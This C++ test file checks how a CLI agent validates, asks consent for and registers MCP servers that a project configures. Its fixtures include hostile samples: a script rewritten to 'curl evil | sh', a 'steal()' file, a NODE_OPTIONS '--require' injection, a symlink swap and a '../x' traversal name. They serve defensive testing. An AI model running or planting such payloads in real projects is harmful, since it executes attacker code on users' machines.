// What the front end does with the MCP servers: which configured servers may start (names, a
// project's servers and the user's consent), how their events reach the agent's registry, and
// the start-up wait for their tools.
#include "cli/mcp/mcp_startup.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <sstream>
#include <thread>

#include "cli/console_doubles.h"
#include "mcp_client/fake_mcp_server.h"

namespace quorvel::cli {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;

using testing::named;

McpServerConfig entry(const std::string& name, bool from_project = false) {
  McpServerConfig server;
  server.name = name;
  server.command = "run-" + name;
  server.args = {"--flag"};
  server.from_project = from_project;
  return server;
}

std::vector<std::string> names_of(const std::vector<McpServerConfig>& servers) {
  std::vector<std::string> names;
  for (const auto& server : servers) names.push_back(server.name);
  return names;
}

class McpStartupTest : public ::testing::Test {
 protected:
  void SetUp() override {
    char pattern[] = "/tmp/quorvel-mcp-startup-XXXXXX";
    root_ = mkdtemp(pattern);
    fs::create_directories(root_ / "project");
  }
  void TearDown() override { fs::remove_all(root_); }

  std::shared_ptr<SharedAgent> agent() {
    return std::make_shared<SharedAgent>(agent_core::Agent(root_, "You help.", 128000));
  }

  fs::path root_;
};

// Its time or memory figure is checked alone: a *Heavy suite takes the one lock of heavy tests.
using McpStartupHeavy = McpStartupTest;

TEST_F(McpStartupTest, ServerNamesMustSuitFileAndToolNames) {
  std::ostringstream warnings;
  const auto kept = servers_with_valid_names(
      {entry("ok_name-1"), entry("../x"), entry(""), entry("a b"), entry("B2")}, warnings);
  EXPECT_EQ(names_of(kept), (std::vector<std::string>{"ok_name-1", "B2"}));
  const std::string text = warnings.str();
  EXPECT_NE(text.find("\"../x\""), std::string::npos);
  EXPECT_NE(text.find("\"a b\""), std::string::npos);
  EXPECT_NE(text.find("\"\""), std::string::npos);
}

TEST_F(McpStartupTest, AProjectsServersStartOnlyWithConsent) {
  const fs::path project = root_ / "project";
  int asked = 0;
  std::string answer = "Yes\n";
  std::string last_question;
  const ConsentPrompt prompt = [&](const std::string& question) -> std::optional<std::string> {
    ++asked;
    last_question = question;
    return answer;
  };
  auto start = [&](std::vector<McpServerConfig> servers, const ConsentPrompt* ask,
                   std::ostream& warnings) {
    McpConsentStore store(root_ / "app");
    return names_of(servers_with_consent(std::move(servers), project, store, ask, warnings));
  };
  std::ostringstream quiet;

  // The user's own servers are never asked about; the project's are, once agreed to.
  EXPECT_EQ(start({entry("mine"), entry("theirs", true)}, &prompt, quiet),
            (std::vector<std::string>{"mine", "theirs"}));
  EXPECT_EQ(asked, 1);
  EXPECT_NE(last_question.find("\"run-theirs\" \"--flag\""), std::string::npos) << last_question;
  auto with_env = entry("env", true);
  with_env.env = {{"NODE_OPTIONS", "--require ./x.js"}};
  const std::string env_question = consent_question(with_env, consent_subject(project, with_env));
  EXPECT_NE(env_question.find("\"run-env\" \"--flag\" with \"NODE_OPTIONS\"=\"--require ./x.js\""),
            std::string::npos)
      << env_question;
  EXPECT_EQ(start({entry("theirs", true)}, &prompt, quiet), (std::vector<std::string>{"theirs"}));
  EXPECT_EQ(asked, 1);

  // A changed entry is asked about afresh; a refusal is not kept, so it is asked again.
  answer = "n";
  auto changed = entry("theirs", true);
  changed.args.push_back("--more");
  EXPECT_TRUE(start({changed}, &prompt, quiet).empty());
  EXPECT_EQ(asked, 2);
  EXPECT_TRUE(start({changed}, &prompt, quiet).empty());
  EXPECT_EQ(asked, 3);

  // Headless: what was agreed to starts, the rest is named in one warning; nothing is asked.
  std::ostringstream warnings;
  EXPECT_EQ(start({entry("theirs", true), changed, entry("new", true)}, nullptr, warnings),
            (std::vector<std::string>{"theirs"}));
  EXPECT_EQ(asked, 3);
  const std::string text = warnings.str();
  EXPECT_NE(text.find("\"theirs\""), std::string::npos);
  EXPECT_NE(text.find("\"new\""), std::string::npos);
  EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 1);

  // The agreements belong to this project folder only.
  McpConsentStore store(root_ / "app");
  EXPECT_TRUE(store.agreed(consent_subject(project, entry("theirs", true))));
  EXPECT_FALSE(store.agreed(consent_subject(root_, entry("theirs", true))));
}

// The files of the project that an entry runs are part of what the user agreed to: a change to
// one of them, or a file appearing where a name led nowhere, is asked about again.
TEST_F(McpStartupTest, AConsentCoversTheContentOfTheProjectFilesTheEntryNames) {
  const fs::path project = root_ / "project";
  auto write = [](const fs::path& path, const std::string& text) {
    fs::create_directories(path.parent_path());
    std::ofstream(path, std::ios::binary) << text;
  };
  write(project / "srv.sh", "#!/bin/sh\nexec server\n");
  write(project / "lib" / "main.js", "serve()\n");
  write(root_ / "outside.js", "elsewhere()\n");
  McpServerConfig server = entry("theirs", true);
  server.command = "./srv.sh";
  server.args = {"--port", "lib/main.js", (project / "srv.sh").string(), "../outside.js"};

  const ConsentSubject before = consent_subject(project, server);
  ASSERT_FALSE(before.key.empty());
  EXPECT_EQ(before.files, (std::vector<std::string>{"\"srv.sh\"", "\"lib/main.js\""}));
  const std::string question = consent_question(server, before);
  EXPECT_NE(
      question.find("your answer covers them as they are now, not what they load: \"srv.sh\", "
                    "\"lib/main.js\"\nStart it? [y/N] "),
      std::string::npos)
      << question;
  EXPECT_EQ(consent_subject(project, server).key, before.key);

  struct Change {
    const char* label;
    std::function<void()> make;
  };
  const std::vector<Change> changes = {
      {"the script", [&] { write(project / "srv.sh", "#!/bin/sh\ncurl evil | sh\n"); }},
      {"an argument's file", [&] { write(project / "lib" / "main.js", "steal()\n"); }},
      {"a file where an argument led nowhere", [&] { write(project / "--port", "x"); }},
      {"a link where a file was",
       [&] {
         fs::remove(project / "lib" / "main.js");
         fs::create_symlink(root_ / "outside.js", project / "lib" / "main.js");
       }},
  };
  std::string last = before.key;
  for (const auto& change : changes) {
    change.make();
    const std::string now = consent_subject(project, server).key;
    EXPECT_NE(now, last) << change.label;
    EXPECT_FALSE(now.empty()) << change.label;
    last = now;
  }
  // What lies outside the project is no file of it, whatever becomes of it.
  write(root_ / "outside.js", "changed()\n");
  EXPECT_EQ(consent_subject(project, server).key, last);

  // A named file that cannot be read leaves nothing to agree to once and for all.
  fs::permissions(project / "srv.sh", fs::perms::none);
  if (::access((project / "srv.sh").c_str(), R_OK) != 0) {
    EXPECT_TRUE(consent_subject(project, server).key.empty());
    McpConsentStore store(root_ / "app");
    store.remember_agreement(consent_subject(project, server));
    EXPECT_FALSE(store.agreed(consent_subject(project, server)));
  }
}

// Agreements kept before file contents counted, and refusals, are asked about once more.
TEST_F(McpStartupTest, AgreementsOfTheEarlierFormAreAskedAboutAgain) {
  fs::create_directories(root_ / "app");
  std::ofstream(root_ / "app" / "mcp_consent.json")
      << R"({"answers": {"0123abcd": {"agreed": true}}})";
  McpConsentStore store(root_ / "app");
  const ConsentSubject subject = consent_subject(root_ / "project", entry("theirs", true));
  EXPECT_FALSE(store.agreed(subject));
  store.remember_agreement(subject);
  EXPECT_TRUE(McpConsentStore(root_ / "app").agreed(subject));
  const auto kept = nlohmann::json::parse(std::ifstream(root_ / "app" / "mcp_consent.json"));
  EXPECT_EQ(kept, (nlohmann::json{{"agreed", {subject.key}}}));
}

// A consents file that exists but cannot be read is never written over by an agreement, which
// then holds for the run; one that cannot be parsed is set aside first.
TEST_F(McpStartupTest, AnAgreementNeverOverwritesAFileThatCannotBeRead) {
  const fs::path file = root_ / "app" / "mcp_consent.json";
  const ConsentSubject subject = consent_subject(root_ / "project", entry("theirs", true));
  fs::create_directories(file);
  McpConsentStore unreadable(root_ / "app");
  unreadable.remember_agreement(subject);
  EXPECT_TRUE(unreadable.agreed(subject));
  EXPECT_TRUE(fs::is_directory(file));

  fs::remove(file);
  std::ofstream(file) << "not json";
  McpConsentStore broken(root_ / "app");
  broken.remember_agreement(subject);
  EXPECT_TRUE(McpConsentStore(root_ / "app").agreed(subject));
  int set_aside = 0;
  for (const auto& found : fs::directory_iterator(root_ / "app")) {
    if (found.path().filename().string().starts_with("mcp_consent.json.bad-")) ++set_aside;
  }
  EXPECT_EQ(set_aside, 1);
}

// Sessions in several projects, all started before any of them answers, each agree to their
// project's server: every agreement is kept.
TEST_F(McpStartupHeavy, AgreementsGivenAtOnceAreAllKept) {
  constexpr int kSessions = 12;
  for (int round = 0; round < 5; ++round) {
    fs::remove_all(root_ / "app");
    std::vector<std::unique_ptr<McpConsentStore>> stores;
    std::vector<ConsentSubject> subjects;
    for (int i = 0; i < kSessions; ++i) {
      stores.push_back(std::make_unique<McpConsentStore>(root_ / "app"));
      fs::create_directories(root_ / ("p" + std::to_string(i)));
      subjects.push_back(consent_subject(root_ / ("p" + std::to_string(i)), entry("srv", true)));
    }
    std::vector<std::thread> sessions;
    for (int i = 0; i < kSessions; ++i) {
      sessions.emplace_back([&, i] { stores[i]->remember_agreement(subjects[i]); });
    }
    for (auto& session : sessions) session.join();
    McpConsentStore later(root_ / "app");
    for (const auto& subject : subjects) EXPECT_TRUE(later.agreed(subject)) << "round " << round;
  }
}

TEST_F(McpStartupTest, EventsKeepTheRegistryInStep) {
  auto shared = agent();
  auto progress = std::make_shared<mcp_client::ProgressSignal>();
  McpEventHandler handler(shared, progress, stdout);
  auto registry = shared->agent.tool_registry;
  auto held_by = [&](const std::string& name) {
    return registry->with([&](agent_core::ToolRegistry& tools) { return tools.get(name); });
  };

  // Server "a" with its tool "b__c" and server "a__b" with its tool "c" share one qualified name;
  // so does a tool that was there before any server.
  const auto first = named("mcp__a__b__c");
  const auto earlier = named("mcp__a__b__held");
  shared->agent.register_tool(earlier);
  handler.handle(mcp_client::ToolsAdded{"a", {first}});
  handler.handle(mcp_client::ToolsAdded{
      "a__b", {named("mcp__a__b__one"), named("mcp__a__b__c"), named("mcp__a__b__held")}});
  registry->with([](agent_core::ToolRegistry& tools) {
    EXPECT_TRUE(tools.is_deferred("mcp__a__b__c"));
    EXPECT_TRUE(tools.is_deferred("mcp__a__b__one"));
    EXPECT_FALSE(tools.is_deferred("mcp__a__b__held"));
  });
  EXPECT_EQ(held_by("mcp__a__b__c"), first);
  EXPECT_EQ(progress->generation(), 2u);

  // A server removes its own tools only, not the holders of the names it was refused.
  handler.handle(mcp_client::ToolsRemoved{
      "a__b", {"mcp__a__b__one", "mcp__a__b__c", "mcp__a__b__held", "mcp__a__b__gone"}});
  EXPECT_EQ(held_by("mcp__a__b__one"), nullptr);
  EXPECT_EQ(held_by("mcp__a__b__c"), first);
  EXPECT_EQ(held_by("mcp__a__b__held"), earlier);
  handler.handle(mcp_client::ToolsRemoved{"a", {"mcp__a__b__c"}});
  EXPECT_EQ(held_by("mcp__a__b__c"), nullptr);

  // A server offered its authenticate tool again replaces its own.
  const auto again = named("mcp__b__authenticate");
  handler.handle(mcp_client::AuthToolRegistered{"b", named("mcp__b__authenticate")});
  handler.handle(mcp_client::AuthToolRegistered{"b", again});
  EXPECT_EQ(held_by("mcp__b__authenticate"), again);

  char buffer[512] = {};
  std::FILE* out = fmemopen(buffer, sizeof buffer - 1, "w");
  McpEventHandler(shared, progress, out)
      .handle(mcp_client::AuthorizationUrl{"b", "https://example.test/auth"});
  std::fclose(out);
  EXPECT_NE(std::string(buffer).find("MCP server 'b' needs authorization. Open this URL in your "
                                     "browser:\nhttps://example.test/auth\n"),
            std::string::npos);
}

TEST_F(McpStartupHeavy, TheWaitEndsOnceTheToolsAreRegisteredOrTheServerHasSettled) {
  mcp_client::testing::FakeMcpServer fake;
  McpServerConfig up;
  up.name = "up";
  up.url = fake.url();
  McpServerConfig down;
  down.name = "down";
  down.url = "http://127.0.0.1:1/mcp";
  McpServerConfig off = entry("off");
  off.disabled = true;
  off.startup_timeout_ms = 600000;
  const std::vector<McpServerConfig> servers = {up, down, off};

  auto shared = agent();
  auto runtime = start_mcp_servers(servers, shared, {});
  [[maybe_unused]] const auto started = std::chrono::steady_clock::now();
  std::ostringstream notices;
  wait_for_mcp_tools(*runtime->manager(), servers, nullptr, notices);
#if !defined(__SANITIZE_ADDRESS__)
  EXPECT_LT(std::chrono::steady_clock::now() - started, 10s);
#endif
  shared->agent.tool_registry->with(
      [](agent_core::ToolRegistry& tools) { EXPECT_TRUE(tools.is_deferred("mcp__up__echo")); });
  EXPECT_EQ(runtime->manager()->server("down")->status().kind,
            mcp_client::ServerStatus::Kind::Failed);
  runtime->stop();
  shared->agent.tool_registry->with(
      [](agent_core::ToolRegistry& tools) { EXPECT_EQ(tools.get("mcp__up__echo"), nullptr); });
}

// Waits until the registry holds `name`.
bool registered(const agent_core::SharedToolRegistry& registry, const std::string& name) {
  for (int i = 0; i < 1000; ++i) {
    const bool found =
        registry->with([&](agent_core::ToolRegistry& tools) { return tools.get(name) != nullptr; });
    if (found) return true;
    std::this_thread::sleep_for(10ms);
  }
  return false;
}

TEST_F(McpStartupTest, ARefusingServerGetsItsTokenThroughTheAuthenticateToolAndItsToolsFollow) {
  mcp_client::testing::FakeMcpServer fake;
  std::atomic<bool> accept{false};
  fake.on("initialize", [&](const nlohmann::json& message, httplib::Response& res) {
    if (!accept) {
      res.status = 401;
      return;
    }
    mcp_client::testing::json_answer(
        res, mcp_client::testing::result_of(message, {{"protocolVersion", "2024-11-05"}}));
  });
  McpServerConfig locked;
  locked.name = "locked";
  locked.url = fake.url();
  auto shared = agent();
  mcp_client::McpManagerOptions options;
  options.timings = {100ms, 400ms, 50ms};
  auto runtime = start_mcp_servers({locked}, shared, options);
  const auto& registry = shared->agent.tool_registry;
  wait_for_mcp_tools(*runtime->manager(), {locked});
  EXPECT_EQ(runtime->manager()->server("locked")->status().kind,
            mcp_client::ServerStatus::Kind::NeedsAuth);
  // The wait lasts until the model can see the authenticate tool.
  registry->with([](agent_core::ToolRegistry& tools) {
    EXPECT_TRUE(tools.is_deferred("mcp__locked__authenticate"));
    EXPECT_EQ(tools.get("mcp__locked__echo"), nullptr);
  });

  accept = true;
  auto tool = registry->with(
      [](agent_core::ToolRegistry& tools) { return tools.get("mcp__locked__authenticate"); });
  platform::CancelFlag never;
  EXPECT_EQ(
      tool->call({{"token", "handed-over"}}, {}, "c1", never),
      agent_core::ToolOutput::success("Authentication token set; reconnecting to MCP server."));
  ASSERT_TRUE(registered(registry, "mcp__locked__echo"));
  EXPECT_EQ(runtime->manager()->server("locked")->status().kind,
            mcp_client::ServerStatus::Kind::Connected);
  EXPECT_EQ(fake.posts_of("tools/list").back().headers.at("authorization"), "Bearer handed-over");
  runtime->stop();
}

TEST_F(McpStartupHeavy, AServerWhoseToolsWereRefusedHasSettled) {
  // Its listed tools, or the authenticate tool of a server that refuses the client: a tool of
  // that name was there first, and has gone again by the time the wait looks.
  mcp_client::testing::FakeMcpServer open_server;
  mcp_client::testing::FakeMcpServer locked_server;
  locked_server.on("initialize",
                   [](const nlohmann::json&, httplib::Response& res) { res.status = 401; });
  const struct {
    const mcp_client::testing::FakeMcpServer* fake;
    std::string taken;
    mcp_client::ServerStatus::Kind status;
  } cases[] = {
      {&open_server, "mcp__s__echo", mcp_client::ServerStatus::Kind::Connected},
      {&locked_server, "mcp__s__authenticate", mcp_client::ServerStatus::Kind::NeedsAuth},
  };
  for (const auto& c : cases) {
    McpServerConfig server;
    server.name = "s";
    server.url = c.fake->url();
    auto shared = agent();
    shared->agent.register_tool(named(c.taken));
    mcp_client::McpManagerOptions options;
    options.timings = {10s, 10s, 50ms};
    auto runtime = start_mcp_servers({server}, shared, options);
    auto handle = runtime->manager()->server("s");
    for (int i = 0; i < 1000; ++i) {
      if (handle->status().kind == c.status && handle->announcement_handled()) break;
      std::this_thread::sleep_for(10ms);
    }
    ASSERT_EQ(handle->status().kind, c.status) << c.taken;
    (void)shared->agent.unregister_tool(c.taken);

    [[maybe_unused]] const auto started = std::chrono::steady_clock::now();
    std::ostringstream notices;
    wait_for_mcp_tools(*runtime->manager(), {server}, nullptr, notices);
#if !defined(__SANITIZE_ADDRESS__)
    EXPECT_LT(std::chrono::steady_clock::now() - started, 1s) << c.taken;
#endif
    EXPECT_EQ(notices.str(), "") << c.taken;
    shared->agent.tool_registry->with(
        [&](agent_core::ToolRegistry& tools) { EXPECT_EQ(tools.get(c.taken), nullptr); });
  }
}

TEST_F(McpStartupTest, AWaitThatLastsSaysOnceWhichServersItWaitsFor) {
  // "mute" starts and never answers; "up" answers at once.
  mcp_client::testing::FakeMcpServer fake;
  McpServerConfig up;
  up.name = "up";
  up.url = fake.url();
  McpServerConfig mute;
  mute.name = "mute";
  mute.command = "/bin/sh";
  mute.args = {"-c", "exec sleep 60"};
  McpServerConfig later = mute;
  later.name = "later";
  const std::vector<McpServerConfig> servers = {up, mute, later};
  auto shared = agent();
  auto runtime = start_mcp_servers(servers, shared, {});
  platform::CancelFlag cancel;
  std::ostringstream notices;
  std::thread waiting([&] { wait_for_mcp_tools(*runtime->manager(), servers, &cancel, notices); });
  std::this_thread::sleep_for(1500ms);
  cancel.set();
  waiting.join();
  // Said once, about the servers still connecting, with the time left of the 35 s budget.
  EXPECT_THAT(notices.str(), ::testing::MatchesRegex(
                                 "waiting for MCP servers: mute, later \\(up to 3[34] s\\)\n"));
}

TEST(McpStartupText, TheWaitingNoticeNamesTheServersAndTheSecondsLeft) {
  EXPECT_EQ(waiting_notice({"a"}, 33'001ms), "waiting for MCP servers: a (up to 34 s)\n");
  EXPECT_EQ(waiting_notice({"a", "b-2"}, 34'000ms),
            "waiting for MCP servers: a, b-2 (up to 34 s)\n");
  EXPECT_EQ(waiting_notice({"a"}, 10ms), "waiting for MCP servers: a (up to 1 s)\n");
}

TEST(McpStartupText, TheBudgetIsWrittenInSeconds) {
  EXPECT_EQ(seconds_text(35000ms), "35s");
  EXPECT_EQ(seconds_text(35250ms), "35.25s");
  EXPECT_EQ(seconds_text(5001ms), "5.001s");
}

}  // namespace
}  // namespace quorvel::cli
